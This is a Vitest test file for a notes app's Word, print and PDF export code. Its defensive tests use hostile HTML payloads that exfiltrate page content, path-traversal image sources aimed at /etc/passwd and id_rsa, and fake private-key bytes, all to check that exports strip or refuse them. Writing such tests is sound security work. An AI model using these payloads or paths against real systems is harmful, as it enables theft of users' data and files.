// @vitest-environment jsdom
import { afterEach, describe, expect, it, vi } from "vitest";
import { setTransportForTests, type EventHandler } from "../host";
import { fitPicture, labelPattern, levelPattern, pictureType } from "./docx";
import { exportSource, replaceMermaidBlocks } from "./diagrams";
import { embedImages } from "./markdownEmbedded";
import { exportPdfNative, pdfStepText, waitForPdfDone, type PdfExportDone } from "./pdf";
import { buildPrintDocument, buildPrintHtml, keepHeadingsWithNext, referLocalImages } from "./printDocument";

describe("Word list labels and pictures", () => {
  it.each([
    [3, 12, null, "88."],
    [1, 9, null, "8."],
    [1, 3, "88.", "88.8"],
    [1, 10, "8.8", "8.8.88"],
  ])("start %i, %i items under %s", (start, count, parent, want) => {
    expect(labelPattern(start, count, parent)).toBe(want);
  });

  it.each([[0, "8."], [1, "8.8"], [3, "8.8.8.8"]])("level %i", (level, want) => {
    expect(levelPattern(level)).toBe(want);
  });

  it.each([
    [1200, 800, { width: 600, height: 400 }],
    [300, 200, { width: 300, height: 200 }],
  ])("%i x %i", (w, h, want) => expect(fitPicture(w, h)).toEqual(want));

  it.each([["image/jpeg", "jpg"], ["image/gif", "gif"], ["image/bmp", "bmp"], ["image/webp", "png"]])("%s", (mime, want) => {
    expect(pictureType(mime)).toBe(want);
  });
});

describe("diagrams", () => {
  it("puts the directive after a front-matter block", () => {
    const out = exportSource("---\ntitle: T\n---\ngraph TD\nA-->B");
    expect(out.startsWith("---\ntitle: T\n---\n%%{init: ")).toBe(true);
    expect(out.endsWith("}%%\ngraph TD\nA-->B")).toBe(true);
  });

  it("replaces only blocks that render", async () => {
    const html = '<pre><code class="language-mermaid">graph A</code></pre><pre><code class="language-mermaid">bad</code></pre><pre><code class="language-mermaid"> </code></pre>';
    const out = await replaceMermaidBlocks(html, async (s) => (s === "graph A" ? "<svg></svg>" : null));
    expect(out).toContain('<figure class="doc-mermaid" role="img" aria-label="Diagram"><svg></svg></figure>');
    expect(out.match(/<pre>/g)?.length).toBe(2);
  });
});

describe("pictures for the native PDF view", () => {
  // [source, its src in the document (null: none), listed]
  it.each([
    ["a.png", "pic/0", true],
    ["assets/b%20c.png", "pic/0", true],
    ["../shared/d.png", "pic/0", true],
    ["https://example.org/e.png", "https://example.org/e.png", false],
    ["data:image/png;base64,AAAA", "data:image/png;base64,AAAA", false],
    ["../../outside.png", null, false],
    ["..%2f..%2foutside.png", null, false],
    ["%2e%2e/%2e%2e/outside.png", null, false],
    ["/etc/passwd", null, false],
  ] as const)("%s", (source, want, listed) => {
    const root = document.createElement("div");
    root.innerHTML = `<img alt="x">`;
    root.querySelector("img")!.setAttribute("src", source);
    const pictures = referLocalImages(root, "/home/u/notes/note.md");
    expect(root.querySelector("img")!.getAttribute("src")).toBe(want);
    expect(pictures).toEqual(listed ? [source] : []);
  });

  it("numbers each source once, in document order, and lists none without a note path", async () => {
    const text = "![a](one.png) ![b](two.png) ![c](one.png)";
    const doc = await buildPrintDocument(text, "/n/note.md", "T", "markdown", "refer");
    expect(doc.pictures).toEqual(["one.png", "two.png"]);
    expect([...doc.html.matchAll(/src="([^"]*)"/g)].map((m) => m[1])).toEqual(["pic/0", "pic/1", "pic/0"]);
    const unsaved = await buildPrintDocument(text, null, "T", "markdown", "refer");
    expect(unsaved.pictures).toEqual([]);
    expect(unsaved.html).not.toContain("src=");
  });
});

describe("print document", () => {
  it.each([
    ["text", "a < b & c", '<pre class="plaintext">a &lt; b &amp; c</pre>'],
    ["html", "<html><head><style>p{}</style><script>x()</script></head><body><p>hi</p></body></html>", '<main class="doc"><p>hi</p></main>'],
    ["markdown", "# T\n\n1. a\n2. b", 'data-num="2."'],
  ] as const)("%s", async (kind, text, want) => {
    const doc = await buildPrintHtml(text, null, "A & <B>", "live", kind);
    expect(doc).toContain(want);
    expect(doc).toContain("<title>A &amp; &lt;B&gt;</title>");
    expect(doc).not.toContain("x()");
  });
});

describe("folded blocks in print", () => {
  it.each([
    ["a closed block", "<details>\n<summary>Install</summary>\n\n```sh\nnpm i zulu\n```\n\n</details>\n", ["Install", "npm i zulu"]],
    ["an open block", "<details open><summary>More</summary>\n\nYankee text.\n\n</details>", ["More", "Yankee text."]],
    ["nested blocks", "<details><summary>Outer</summary>\n\n<details><summary>Inner</summary>\n\nXray deep.\n\n</details>\n\n</details>", ["Outer", "Inner", "Xray deep."]],
  ])("%s prints its summary and its content unfolded", async (_n, text, words) => {
    const html = await buildPrintHtml(text, null, "T", "live", "markdown");
    const doc = new DOMParser().parseFromString(html, "text/html");
    expect(doc.querySelector("details")).toBeNull();
    const shown = doc.querySelector("main")!.textContent!;
    for (const w of words) expect(shown).toContain(w);
    expect(doc.querySelector(".doc-summary strong")?.textContent).toBe(words[0]);
  });
});

describe("headings stay with what follows them", () => {
  it.each([
    ["a heading and its paragraph", "<h2>A</h2><p>x</p><p>y</p>", '<div class="doc-keep"><h2>A</h2><p>x</p></div><p>y</p>'],
    ["headings in a row and the first block", "<h1>A</h1><h2>B</h2><ul><li>x</li></ul>", '<div class="doc-keep"><h1>A</h1><h2>B</h2><ul><li>x</li></ul></div>'],
    ["a heading at the end", "<p>x</p><h3>End</h3>", '<p>x</p><div class="doc-keep"><h3>End</h3></div>'],
    ["no heading", "<p>x</p>", "<p>x</p>"],
  ])("%s", (_name, html, want) => {
    expect(keepHeadingsWithNext(html)).toBe(want);
  });
});

describe("Markdown with embedded images", () => {
  const PNG = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]);
  const JPEG = new Uint8Array([0xff, 0xd8, 0xff, 0xe0]);
  const b64 = (b: Uint8Array) => btoa(String.fromCharCode(...b));

  it("embeds relative pictures once each and counts the unreadable", async () => {
    const read = vi.fn(async (p: string) => {
      if (p.endsWith("missing.png")) throw new Error("no");
      return p.endsWith(".jpg") ? JPEG : PNG;
    });
    const text = "![a](pic.png) ![b](pic.png \"T\") ![c](missing.png) ![d](https://x/y.png)\n\n```\n![e](pic.png)\n```\n\n[r]: other.jpg\n";
    const out = await embedImages(text, "/notes/n.md", read);
    expect(out.embedded).toBe(3);
    expect(out.failed).toBe(1);
    expect(read).toHaveBeenCalledTimes(3);
    expect(out.text).toContain(`![a](data:image/png;base64,${b64(PNG)})`);
    expect(out.text).toContain(`![b](data:image/png;base64,${b64(PNG)} "T")`);
    expect(out.text).toContain("![c](missing.png)");
    expect(out.text).toContain("![e](pic.png)");
    expect(out.text).toContain(`[r]: data:image/jpeg;base64,${b64(JPEG)}`);
  });

  it("asks for each picture inside the folder above the note's", async () => {
    const read = vi.fn(async () => PNG);
    await embedImages("![a](pic.png) ![b](../up.png)", "/home/me/notes/day/n.md", read);
    expect(read.mock.calls).toEqual([
      ["/home/me/notes/day/pic.png", "/home/me/notes"],
      ["/home/me/notes/up.png", "/home/me/notes"],
    ]);
  });

  // What a link named like a picture may lead to: a key, the environment.
  it.each([
    ["a private key", new TextEncoder().encode("-----BEGIN OPENSSH PRIVATE KEY-----\nb3Blbn")],
    ["the environment", new TextEncoder().encode("HOME=/home/me\0SSH_AUTH_SOCK=/run/x\0")],
    ["zeros", new Uint8Array(4096)],
  ])("leaves out bytes that are no picture: %s", async (_name, bytes) => {
    const out = await embedImages("![d](diagram.png)", "/notes/n.md", async () => bytes);
    expect(out).toEqual({ text: "![d](diagram.png)", embedded: 0, failed: 1 });
  });
});

describe("print document runs and loads nothing of the note's own making", () => {
  const hostile = [
    "<script>fetch('http://127.0.0.1:9/exfil?data=' + document.body.innerHTML)</script>",
    "<img src=\"data:,\" onerror=\"fetch('http://127.0.0.1:9/onerror')\">",
    "<svg onload=\"fetch('http://127.0.0.1:9/svg')\"><rect width=\"1\" height=\"1\"/></svg>",
    "<iframe src=\"http://127.0.0.1:9/frame\"></iframe>",
    "<object data=\"http://127.0.0.1:9/object\"></object><embed src=\"http://127.0.0.1:9/embed\">",
    "<link rel=\"stylesheet\" href=\"http://127.0.0.1:9/sheet\">",
    "<meta http-equiv=\"refresh\" content=\"0;url=http://127.0.0.1:9/refresh\">",
    "<base href=\"http://127.0.0.1:9/\">",
    "<a href=\"javascript:fetch('http://127.0.0.1:9/link')\">go</a>",
    "<form action=\"http://127.0.0.1:9/form\"><button formaction=\"http://127.0.0.1:9/b\">b</button></form>",
  ].join("\n");
  it.each(["markdown", "html"] as const)("%s", async (kind) => {
    const text = kind === "html" ? `<html><body><p>Kept words</p>${hostile}</body></html>` : `# Kept words\n\n${hostile}\n`;
    const doc = await buildPrintHtml(text, null, "T", "live", kind);
    expect(doc).toContain("Kept words");
    // Tags that would swallow a note's text show in it as words; the markup itself carries none of it.
    const markup = doc.replace(/>[^<]*</g, "><");
    expect(markup).not.toMatch(/<script|onerror|onload|<iframe|<object|<embed|<link|http-equiv|<base|javascript:|127\.0\.0\.1/i);
    if (kind === "html") expect(doc).not.toMatch(/127\.0\.0\.1/);
  });
});

describe("pictures outside the note's folder in exports", () => {
  const escapes = ["%2E%2E/%2E%2E/private/id_rsa", "assets/%2e%2e/%2e%2e/%2e%2e/private/id_rsa", "..%2F..%2Fprivate%2Fid_rsa"];

  it.each(escapes)("Markdown with embedded images leaves %s as written", async (src) => {
    const read = vi.fn(async () => new Uint8Array([1, 2, 3]));
    const out = await embedImages(`![k](${src})`, "/home/me/notes/n.md", read);
    expect(read).not.toHaveBeenCalled();
    expect(out).toEqual({ text: `![k](${src})`, embedded: 0, failed: 0 });
  });
});

describe("waiting for the native PDF", () => {
  let handlers: [string, EventHandler][] = [];
  const send = (event: string, payload: unknown) => handlers.filter(([e]) => e === event).forEach(([, h]) => h({ event, payload } as never));
  const emit = (payload: unknown) => send("pdf-export-done", payload);
  const step = (payload: unknown) => send("pdf-export-progress", payload);
  const fake = () => {
    handlers = [];
    setTransportForTests({
      kind: "window",
      invoke: async () => null,
      fileUrl: () => null,
      subscribe: async (e: string, h: EventHandler) => {
        const entry: [string, EventHandler] = [e, h];
        handlers.push(entry);
        return () => (handlers = handlers.filter((x) => x !== entry));
      },
    });
  };
  afterEach(() => vi.useRealTimers());

  it("settles on its own file only, and a late answer of a timed-out export never settles the next", async () => {
    vi.useFakeTimers();
    fake();
    const first = waitForPdfDone("/out/a.pdf", 1000);
    await first.ready;
    emit({ ok: true, outputPath: "/out/other.pdf" });
    vi.advanceTimersByTime(1001);
    expect(await first.done).toEqual({ ok: false, error: "PDF export timed out" });

    const second = waitForPdfDone("/out/a.pdf", 1000);
    await second.ready;
    emit({ ok: false, error: "late", outputPath: "/out/a.pdf" });
    emit({ ok: true, outputPath: "/out/a.pdf" });
    expect(await second.done).toEqual({ ok: true, outputPath: "/out/a.pdf" });
    await Promise.resolve();
    expect(handlers.length).toBe(0);
  });

  it("waits past its first limit while the export reports steps, and gives up a margin after the native limit from the last", async () => {
    vi.useFakeTimers();
    fake();
    const seen: string[] = [];
    const wait = waitForPdfDone("/out/long.pdf", 1000, (s) => seen.push(`${s.step} ${s.printed}/${s.views}`));
    await wait.ready;
    let settled: PdfExportDone | null = null;
    void wait.done.then((d) => (settled = d));
    const limits = { limitSeconds: 120, views: 4, outputPath: "/out/long.pdf" };
    step({ ...limits, step: "printing", printed: 0 });
    step({ ...limits, step: "printed", printed: 1, outputPath: "/out/other.pdf" });
    // The native side may take its whole limit for a step: the page still waits.
    await vi.advanceTimersByTimeAsync(120_000);
    expect(settled).toBeNull();
    step({ ...limits, step: "printed", printed: 3 });
    step({ ...limits, step: "merging", printed: 4 });
    await vi.advanceTimersByTimeAsync(149_000);
    expect(settled).toBeNull();
    expect(seen).toEqual(["printing 0/4", "printed 3/4", "merging 4/4"]);
    expect(pdfStepText({ ...limits, step: "printed", printed: 3 })).toBe("Exporting PDF… 3 of 4 parts printed");
    await vi.advanceTimersByTimeAsync(1_001);
    expect(settled).toEqual({ ok: false, error: "PDF export timed out" });
    await Promise.resolve();
    expect(handlers.length).toBe(0);
  });

  it("ends on the answer that follows its steps", async () => {
    vi.useFakeTimers();
    fake();
    const wait = waitForPdfDone("/out/b.pdf", 1000);
    await wait.ready;
    step({ outputPath: "/out/b.pdf", step: "printing", limitSeconds: 120, views: 1, printed: 0 });
    await vi.advanceTimersByTimeAsync(100_000);
    emit({ ok: true, outputPath: "/out/b.pdf" });
    expect(await wait.done).toEqual({ ok: true, outputPath: "/out/b.pdf" });
  });
});

describe("the native PDF export", () => {
  // The save dialog answers `answer` once the document is being built; the export answers at once.
  function fakeHost(answer: string | null) {
    const calls: { cmd: string; args: Record<string, unknown> }[] = [];
    let handlers: [string, EventHandler][] = [];
    setTransportForTests({
      kind: "window",
      invoke: async (cmd: string, args: Record<string, unknown>) => {
        calls.push({ cmd, args });
        if (cmd.includes("save")) return answer;
        if (cmd === "export_pdf_native")
          setTimeout(() =>
            handlers
              .filter(([e]) => e === "pdf-export-done")
              .forEach(([, h]) => h({ event: "pdf-export-done", payload: { ok: true, outputPath: args.outputPath } } as never)),
          );
        return null;
      },
      fileUrl: () => null,
      subscribe: async (e: string, h: EventHandler) => {
        const entry: [string, EventHandler] = [e, h];
        handlers.push(entry);
        return () => (handlers = handlers.filter((x) => x !== entry));
      },
    });
    return calls;
  }

  it("sends the document with its pictures named, not inlined, and the note's path", async () => {
    const calls = fakeHost("/notes/out.pdf");
    const result = await exportPdfNative("# T\n\n![a](assets/a.png) ![b](../../x.png)", "/notes/n.md", "T");
    expect(result).toBe("ok");
    const sent = calls.find((c) => c.cmd === "export_pdf_native")!.args;
    expect(sent).toMatchObject({ outputPath: "/notes/out.pdf", notePath: "/notes/n.md", pictures: ["assets/a.png"] });
    expect(sent.html).toContain('<img src="pic/0" alt="a">');
    expect(sent.html).not.toContain("x.png");
    // Laid out for print only; a document for other uses shows on screen too.
    expect(sent.html).toContain("@media screen{.doc{display:none}}");
    expect(await buildPrintHtml("# T", "/notes/n.md", "T")).not.toContain("display:none");
  });

  it.each([
    ["a web address", "[site](https://example.com/a?b=1)", ["https://example.com/a?b=1"]],
    ["a mail address", "[mail](mailto:a@example.com)", ["mailto:a@example.com"]],
    ["a heading by its slug", "[J](#juliet-closing)\n\n## Juliet closing", ["#0"]],
    ["a heading named with capitals and escapes", "[J](#Juliet%20Closing)\n\n## Juliet closing", ["#0"]],
    ["a footnote and its way back", "Text[^1]\n\n[^1]: Foot.", ["#0", "#1"]],
    ["a place nothing names", "[gone](#nowhere)", []],
    ["a script address", "[x](javascript:alert(1))", []],
    ["a note link", "[x](other.md)", []],
  ])("marks %s for the PDF's links", async (_name, note, want) => {
    const calls = fakeHost("/notes/out.pdf");
    expect(await exportPdfNative(note, "/notes/n.md", "T")).toBe("ok");
    const sent = calls.find((c) => c.cmd === "export_pdf_native")!.args;
    expect(sent.links).toEqual(want);
    const marked = new DOMParser().parseFromString(sent.html as string, "text/html");
    const linkMarks = [...marked.querySelectorAll("a[href]")].filter((a) => (a.getAttribute("style") ?? "").includes(", 76, 0.004)"));
    expect(linkMarks.length).toBe(want.length);
    const places = [...marked.querySelectorAll("span[style]")].filter((s) => (s.getAttribute("style") ?? "").includes(", 84, 0.004)"));
    expect(places.length).toBe(new Set(want.filter((w) => w.startsWith("#"))).size);
  });

  it("sends nothing when the file name is not chosen", async () => {
    const calls = fakeHost(null);
    expect(await exportPdfNative("# T", "/notes/n.md", "T")).toBe("cancelled");
    expect(calls.map((c) => c.cmd)).not.toContain("export_pdf_native");
  });
});
